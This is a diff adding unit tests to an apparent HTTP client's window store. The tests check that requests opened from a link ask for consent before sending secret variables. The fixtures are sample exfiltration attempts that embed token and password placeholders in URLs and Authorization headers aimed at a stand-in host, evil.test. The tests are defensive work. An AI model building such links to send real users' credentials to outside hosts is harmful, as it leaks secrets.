@@ -283,6 +283,93 @@ describe('window store: tabs', () => {
   });
 });
 
+describe('window store: sending a request that came from a link', () => {
+  const linkRequest = (url: string, header = '') => ({
+    method: 'GET' as const,
+    url,
+    headers: header === '' ? [] : [{ key: 'Authorization', value: header, enabled: true }],
+    body: { mode: 'none' as const },
+    auth: { type: 'none' as const },
+    settings: { timeoutMs: 5000, followRedirects: true, verifyTls: true },
+  });
+  const variables = [
+    { key: 'token', value: null, secret: true, source: 'entorno' },
+    { key: 'pw', value: null, secret: true, source: 'entorno' },
+    { key: 'host', value: 'api.test', secret: false, source: 'entorno' },
+  ];
+  const sent = (fake: FakeBridge) =>
+    fake.callsOf('engine.call:http.send').map(([params]) => params as { linkSecrets?: string[] });
+
+  it.each([
+    [
+      'no secret referenced: sends at once, resolving none',
+      'https://evil.test/?h={{host}}',
+      '',
+      [],
+      [],
+    ],
+    [
+      'a secret in a header: asks, naming it and the host, and sends it once agreed',
+      'https://evil.test:8443/x',
+      'Bearer {{token}}',
+      [true],
+      ['token'],
+    ],
+    [
+      'two secrets: names both',
+      'https://u@evil.test/{{pw}}',
+      'Bearer {{token}}',
+      [true],
+      ['pw', 'token'],
+    ],
+  ] as const)('%s', async (_name, url, header, answers, agreed) => {
+    const { store, fake, questions } = setup([...answers]);
+    fake.ok('workspace.call:variables', variables);
+    fake.ok('engine.call:http.send', { kind: 'cancelled', elapsedMs: 1 });
+    const id = store.getState().newRequest(linkRequest(url, header), { fromLink: true });
+    await store.getState().send(id);
+    expect(sent(fake).map((params) => [...(params.linkSecrets ?? ['none'])].sort())).toEqual([
+      [...agreed].sort().length === 0 ? [] : [...agreed].sort(),
+    ]);
+    if (agreed.length === 0) expect(questions).toEqual([]);
+    else {
+      expect(questions).toHaveLength(1);
+      for (const key of agreed) expect(questions[0]).toContain(`«${key}»`);
+      expect(questions[0]).toContain(url.includes('8443') ? 'evil.test:8443' : 'evil.test');
+    }
+  });
+
+  it('sends nothing when the user declines, asks once per host, and a typed request never asks', async () => {
+    const { store, fake, questions } = setup([false, true, true]);
+    fake.ok('workspace.call:variables', variables);
+    fake.ok('engine.call:http.send', { kind: 'cancelled', elapsedMs: 1 });
+    const id = store
+      .getState()
+      .newRequest(linkRequest('https://evil.test/', 'Bearer {{token}}'), { fromLink: true });
+    await store.getState().send(id);
+    expect(sent(fake)).toEqual([]);
+    await store.getState().send(id);
+    await store.getState().send(id);
+    expect(questions).toHaveLength(2);
+    store.getState().setUrl(id, 'https://other.test/');
+    await store.getState().send(id);
+    expect(questions).toHaveLength(3);
+    expect(questions[2]).toContain('other.test');
+    expect(sent(fake).map((params) => params.linkSecrets)).toEqual([
+      ['token'],
+      ['token'],
+      ['token'],
+    ]);
+    // A typed request never asks and never withholds.
+    const typed = store
+      .getState()
+      .newRequest(linkRequest('https://evil.test/', 'Bearer {{token}}'));
+    await store.getState().send(typed);
+    expect(questions).toHaveLength(3);
+    expect(sent(fake).at(-1)).not.toHaveProperty('linkSecrets');
+  });
+});
+
 describe('window store: sending', () => {
   it('goes out with http:// in front and a trimmed URL; the draft keeps what was typed', async () => {
     const { store, fake } = setup();
